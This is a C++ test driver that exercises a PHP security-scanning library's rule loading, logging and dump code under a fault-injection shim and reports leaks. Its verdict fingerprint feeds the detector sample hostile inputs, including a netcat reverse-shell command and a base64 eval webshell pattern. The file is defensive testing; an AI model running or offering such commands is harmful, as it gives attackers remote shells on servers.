// Runs one loader or writer of the library through its public interface between the marks of
// the fault shim (when it is preloaded), releases everything again and reports what it saw:
//
//   state ...        what the operation left (result code and a view of the loaded state)
//   fds N            descriptors open after the release that were not open before
//
// The operation runs once unmarked first, so that whatever a library sets up once per
// process (locale, PCRE and Hyperscan internals, stdio buffers) is in place before the
// marked run and counts neither as a fault point nor as a leak.
//
//   fault_driver rules ROOT [RULES_PATH|-] [APP]   zarn_make_global_copy, zarn_free_global_copy
//   fault_driver script ROOT KEY                 the same and the script rules of KEY and "*"
//   fault_driver exclude ROOT                    zarn_load_exclude_list, zarn_free_exclude_list
//   fault_driver whitelist FILE                  zarn_read_whitelist_from_file, release
//   fault_driver config FILE                     zarn_read_internal_config, release
//   fault_driver env [proc]                      zarn_init_global_server (from /proc with proc)
//   fault_driver debug-log BASE                  three zarn_write_debug_log messages
//   fault_driver event-log PATH                  three event log lines (results in the state)
//   fault_driver trace-record PATH               two recorded requests (results in the state)
//   fault_driver dump-write FILE GEN             brp_dump_area of a region of generation GEN
//   fault_driver dump-check FILE [any]           prints the generation a dump file holds
//                                                (with any: "restores" for any dump that does)
//   fault_driver mmap-convert DUMP MMAP          brp_create_mmap_dump
//   fault_driver probe FILE                      checks the shim (see op_probe)
//   fault_driver mmap-check MMAP [any]           prints the generation an mmap dump holds
//                                                (with any: "maps" for any mmap dump that maps)
#include <dirent.h>
#include <dlfcn.h>
#include <fcntl.h>
#include <unistd.h>

#include <cerrno>
#include <cstdarg>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <set>
#include <string>
#include <vector>

#include "core/foundation/loadstore.h"
#include "core/rules/rule_records.h"
#include "shared-storage/dumper/dump_key.h"
#include "zarn/brp.h"
#include "zarn/context.h"
#include "zarn/debug_log.h"
#include "zarn/events.h"
#include "zarn/detect.h"
#include "zarn/environment.h"
#include "zarn/exclude.h"
#include "zarn/params.h"
#include "zarn/rules.h"
#include "zarn/settings.h"

extern char **environ;

namespace {

std::set<std::string> open_fds()
{
    std::set<std::string> fds;
    DIR *d = opendir("/proc/self/fd");
    if (!d)
        return fds;
    int own = dirfd(d);
    while (dirent *e = readdir(d)) {
        if (e->d_name[0] == '.' || atoi(e->d_name) == own)
            continue;
        fds.insert(e->d_name);
    }
    closedir(d);
    return fds;
}

uint32_t map_node_count(const map *m)
{
    return load_u32(reinterpret_cast<const uint8_t *>(m) + 12);
}

// ---- the operations: each fills the state line ----
//
// Nothing here allocates on its own account between the marks: every allocation the shim
// sees there is the library's.

char state[1024];

__attribute__((format(printf, 1, 2))) void add(const char *format, ...)
{
    size_t used = strlen(state);
    va_list ap;
    va_start(ap, format);
    vsnprintf(state + used, sizeof state - used, format, ap);
    va_end(ap);
}

// The hooked functions of the loaded rule set, with their pd records (null for a rules file).
constexpr int kMaxFunctions = 256;
char function_names[kMaxFunctions][128];
const uint8_t *function_records[kMaxFunctions];
int function_count;

void note_function(const char *name, const void *, int, int, const void *record)
{
    if (!name || function_count == kMaxFunctions || strlen(name) >= sizeof function_names[0])
        return;
    snprintf(function_names[function_count], sizeof function_names[0], "%s", name);
    function_records[function_count++] = static_cast<const uint8_t *>(record);
}

// A fingerprint of how the loaded rule set judges a few calls of every hooked function from
// a script in a temporary directory (where the example rules fire), so that a load that
// reports success is also seen to judge as a clean one does.
void add_verdicts()
{
    static const char *const params[][2] = {{"nc -e /bin/sh 10.0.0.1 4444", "php://input"},
                                            {"@eval(base64_decode('ZWNobyAxOw=='));", "<?php echo 1;"},
                                            {"/var/www/site/a.php", "/var/www/site/wp-content/uploads/x.PHP"}};
    static const char *const subjects[] = {"e|b|f|", "x|", "x|e|", "u|", "p|"};
    static const int keys[] = {0, 1, 2, 4};
    function_count = 0;
    zarn_func_foreach(note_function);
    uint64_t hash = 1469598103934665603ull;
    int hits = 0;
    auto mix = [&](uint64_t v) { hash = (hash ^ v) * 1099511628211ull; };
    zarn_set_cur_php_fname("/tmp/upload/x.php", nullptr, 1);
    for (int f = 0; f < function_count; f++)
        for (const auto &p : params)
            for (const char *subject_text : subjects)
                for (int key : keys) {
                zarn_free_func_params_new();
                for (const char *value : p)
                    zarn_add_func_param_new(value, strlen(value), nullptr);
                char subject[16];
                snprintf(subject, sizeof subject, "%s", subject_text);
                check_result r;
                memset(&r, 0, sizeof r);
                if (database_version == 1)
                    zarn_pd_database_check(&r, function_records[f], subject, strlen(subject), 0, 0, key);
                else
                    zarn_check_chain(0, &r, 0, function_names[f], subject, strlen(subject), 0, key);
                hits += r.verdict != 0;
                mix((uint64_t)(uint32_t)r.verdict << 32 | (uint32_t)r.rule_id);
                mix((uint64_t)r.recognizer_code);
            }
    zarn_free_func_params_new();
    zarn_set_cur_php_fname(nullptr, nullptr, 1);
    add(" functions=%d hits=%d verdicts=%016llx", function_count, hits, (unsigned long long)hash);
}

void op_rules(const char *rules_path, const char *app)
{
    global_copy_args args = {rules_path, app};
    int rc = zarn_make_global_copy(&args);
    add("rc=%d version=%d loaded=%d pd=%d sig=%lld", rc, (int)database_version, global_copy != nullptr,
        pd_database_map != nullptr, (long long)zarn_get_current_db_sig());
    if (global_copy)
        add(" whitelist=%u", map_node_count(as_map(global_copy_root_rules_whitelist(global_copy))));
    // Whether the rules came from a mapped dump (shared pages) or a heap copy of the file.
    add(" script_index=%d mapped=%d", script_index != nullptr,
        global_copy_region && global_copy_release == mmapdumpfile_free);
    if (rc == 0)
        add_verdicts();
    zarn_free_global_copy();
}

void op_script(const char *key)
{
    int rc = zarn_make_global_copy(nullptr);
    add("rc=%d script_index=%d", rc, script_index != nullptr);
    // Distinct pointers, so that neither answer comes from the memo of the other.
    static const char all[] = "*";
    script_rule_set *mine = zarn_get_script_rules(key, key);
    script_rule_set *every = zarn_get_script_rules(all, all);
    add(" own=%d all=%d", mine && mine->first_rule, every && every->first_rule);
    zarn_free_global_copy();
}

void op_exclude()
{
    zarn_load_exclude_list(nullptr);
    add("loaded=%d", exclude_pattern != nullptr);
    zarn_free_exclude_list();
}

void op_whitelist(const char *path)
{
    map m;
    memset(&m, 0, sizeof m);
    int rc = zarn_read_whitelist_from_file(&m, path);
    add("rc=%d entries=%u", rc, map_node_count(&m));
    zarn_free_rules_whitelist(&m);
    zarn_free_wl_buffer();
}

void op_config(const char *path)
{
    int rc = zarn_read_internal_config(path);
    const char *a = zarn_get_config_key("alpha");
    const char *b = zarn_get_config_key("omega");
    add("rc=%d alpha=%s omega=%s", rc, a ? a : "-", b ? b : "-");
    zarn_free_internal_config();
}

void op_env(bool from_proc)
{
    char **saved = environ;
    if (from_proc)
        environ = nullptr;
    zarn_init_global_server();
    environ = saved;
    func_params *list = zarn_get_global_server();
    add("count=%d failed=%d", list ? list->count : -1, list ? list->failed : -1);
    zarn_clean_global_server();
}

void op_debug_log(const char *base)
{
    for (int mode = 0; mode < 3; mode++)
        zarn_write_debug_log(base, mode, "message %d of the driver", mode);
    add("rc=0");
}

void op_event_log(const char *path)
{
    zarn_event_log *log = zarn_event_log_open(path, 64);
    if (!log) {
        add("open=null");
        return;
    }
    zarn_event ev;
    memset(&ev, 0, sizeof ev);
    ev.kind = ZARN_EVENT_HIT;
    ev.function = "eval";
    ev.rule_id = 10003;
    ev.message = "a message long enough to be cut at sixty-four bytes of text, and then some more";
    const char *param = "echo 1;";
    ev.params[0] = param;
    ev.param_lens[0] = strlen(param);
    ev.param_count = 1;
    for (int i = 0; i < 3; i++)
        add("w%d=%d ", i, zarn_event_log_write(log, &ev));
    zarn_event_log_close(log);
}

void op_trace_record(const char *path)
{
    zarn_trace_recorder *rec = zarn_trace_open(path, ZARN_TRACE_SAMPLE_EVERY, 1, 4096, 1 << 16);
    if (!rec) {
        add("open=null");
        return;
    }
    const char *server[] = {"REQUEST_URI=/x", "REMOTE_ADDR=192.0.2.1"};
    int32_t key = 1;
    static char big[3000];
    memset(big, 'p', sizeof big);
    const char *params[] = {big, "\xff\xfe"};
    uint64_t lens[] = {sizeof big, 2};
    for (int i = 0; i < 2; i++) {
        zarn_trace_request_begin(rec, "/var/www/x.php", server, 2, &key, 1, 0, 0);
        for (int c = 0; c < 8; c++)
            zarn_trace_call(rec, "fopen", params, lens, 2, 0);
        add("r%d=%d ", i, zarn_trace_request_end(rec, 0));
    }
    zarn_trace_close(rec);
}

// A region whose first text names its generation, built at two addresses for the dump
// writer; big enough for the image to take several writes.
constexpr uint64_t region_size = 256 * 1024;
uint8_t region_a[region_size], region_b[region_size];

void build_region(uint8_t *r, int generation)
{
    // The operation runs twice in one process: the first dump scrambles region_a, and
    // initialising keeps a region that is already initialised, so without clearing, region_b
    // would keep its first allocations and no longer be region_a's twin.
    memset(r, 0, region_size);
    brp_malloc_init2(r, region_size);
    brp_make_pointers_table(r, 2);
    char label[64];
    snprintf(label, sizeof label, "generation %d", generation);
    brp_set_pointer_to_number(r, 0, brp_strdup(r, label));
    uint8_t *prev = nullptr;
    for (int i = 0; i < 2000; i++) {
        uint8_t *node = static_cast<uint8_t *>(brp_calloc(r, 1, 64));
        if (!node)
            break;
        store_u64(node, (uint64_t)(uintptr_t)prev);
        prev = node;
    }
    brp_set_pointer_to_number(r, 1, prev);
}

const char *region_label(void *region)
{
    const char *label = static_cast<const char *>(brp_get_pointer_with_number(region, 0));
    return label ? label : "-";
}

void op_dump_write(const char *path, int generation)
{
    build_region(region_a, generation);
    build_region(region_b, generation);
    add("rc=%d", brp_dump_area(region_a, region_b, path, brp_dump_scramble_key));
}

void op_dump_check(const char *path, bool label)
{
    void *r = brp_restore_dump(path, brp_dump_scramble_key);
    add("%s", !r ? "unreadable" : label ? region_label(r) : "restores");
    free(r);
}

void op_mmap_convert(const char *dump, const char *mmap_path)
{
    add("rc=%d", brp_create_mmap_dump(dump, mmap_path));
}

// With label, the generation text of a region of this driver; without, only whether the
// file maps (any mmap dump).
void op_mmap_check(const char *path, bool label)
{
    void (*release)(void *) = nullptr;
    void *r = brp_restore_mmap_dump(path, &release);
    add("%s", !r ? "unreadable" : label ? region_label(r) : "maps");
    if (r)
        release(r);
}

// Checks the shim itself: one allocation and one read of FILE, with their outcomes, and
// then a block and a descriptor deliberately kept, which the marks must report.
char *volatile kept_block;  // volatile: the compiler must not drop the allocation
int kept_fd = -1;

void op_probe(const char *path)
{
    void *p = malloc(100);
    add("malloc=%s", p ? "ok" : strerror(errno));
    free(p);
    int fd = open(path, O_RDONLY | O_CLOEXEC);
    char buf[100];
    ssize_t n = fd < 0 ? -1 : read(fd, buf, sizeof buf);
    if (n < 0)
        add(" read=%s", strerror(errno));
    else
        add(" read=%zd", n);
    if (fd >= 0)
        close(fd);
    kept_block = static_cast<char *>(malloc(10));
    kept_fd = open(path, O_RDONLY | O_CLOEXEC);
}

int usage()
{
    fprintf(stderr, "usage: fault_driver OPERATION ARGS...\n");
    return 2;
}

// One operation with its arguments. warm is set for the unmarked first run: writers then
// write beside their target (and remove it again), so that the target keeps the file the
// test put there and the marked run is the one that replaces it.
char warm_target[4200];

void run_op(const char *op, int argc, char **argv, bool warm)
{
    state[0] = 0;
    if (!strcmp(op, "rules"))
        op_rules(argc > 3 && strcmp(argv[3], "-") != 0 ? argv[3] : nullptr, argc > 4 ? argv[4] : nullptr);
    else if (!strcmp(op, "script"))
        op_script(argv[3]);
    else if (!strcmp(op, "exclude"))
        op_exclude();
    else if (!strcmp(op, "whitelist"))
        op_whitelist(argv[2]);
    else if (!strcmp(op, "config"))
        op_config(argv[2]);
    else if (!strcmp(op, "env"))
        op_env(argc > 2 && strcmp(argv[2], "proc") == 0);
    else if (!strcmp(op, "debug-log"))
        op_debug_log(argv[2]);
    else if (!strcmp(op, "event-log"))
        op_event_log(argv[2]);
    else if (!strcmp(op, "trace-record"))
        op_trace_record(argv[2]);
    else if (!strcmp(op, "probe"))
        op_probe(argv[2]);
    else if (!strcmp(op, "dump-write") || !strcmp(op, "mmap-convert")) {
        bool dump = !strcmp(op, "dump-write");
        const char *target = argv[dump ? 2 : 3];
        if (warm) {
            snprintf(warm_target, sizeof warm_target, "%s.warm", target);
            target = warm_target;
        }
        if (dump)
            op_dump_write(target, atoi(argv[3]));
        else
            op_mmap_convert(argv[2], target);
        if (warm)
            unlink(target);
    }
}

}  // namespace

int main(int argc, char **argv)
{
    if (argc < 2)
        return usage();
    std::string op = argv[1];
    static const struct {
        const char *name;
        int min_args;
    } ops[] = {{"rules", 3},     {"script", 4},       {"exclude", 3},     {"whitelist", 3},
               {"config", 3},    {"env", 2},          {"debug-log", 3},   {"event-log", 3},    {"trace-record", 3}, {"dump-write", 4},
               {"mmap-convert", 4}, {"dump-check", 3}, {"mmap-check", 3}, {"probe", 3}};
    bool known = false;
    for (const auto &o : ops)
        if (op == o.name && argc >= o.min_args)
            known = true;
    if (!known)
        return usage();
    if (op == "dump-check" || op == "mmap-check") {
        if (op == "dump-check")
            op_dump_check(argv[2], argc < 4 || strcmp(argv[3], "any") != 0);
        else
            op_mmap_check(argv[2], argc < 4 || strcmp(argv[3], "any") != 0);
        printf("state %s\n", state);
        return 0;
    }
    if (op == "rules" || op == "script" || op == "exclude")
        zarn_set_root(argv[2]);

    void (*arm)() = reinterpret_cast<void (*)()>(dlsym(RTLD_DEFAULT, "zf_arm"));
    void (*disarm)() = reinterpret_cast<void (*)()>(dlsym(RTLD_DEFAULT, "zf_disarm"));

    // The debug log only grows, so it is written once; the probe keeps what it takes.
    if (op != "debug-log" && op != "probe")
        run_op(op.c_str(), argc, argv, true);
    fflush(stdout);
    std::set<std::string> before = open_fds();
    if (arm)
        arm();
    run_op(op.c_str(), argc, argv, false);
    if (disarm)
        disarm();
    std::set<std::string> after = open_fds();
    int leaked = 0;
    std::string names;
    for (const std::string &fd : after)
        if (!before.count(fd)) {
            leaked++;
            names += " " + fd;
        }
    printf("state %s\nfds %d%s\n", state, leaked, names.c_str());
    return 0;
}
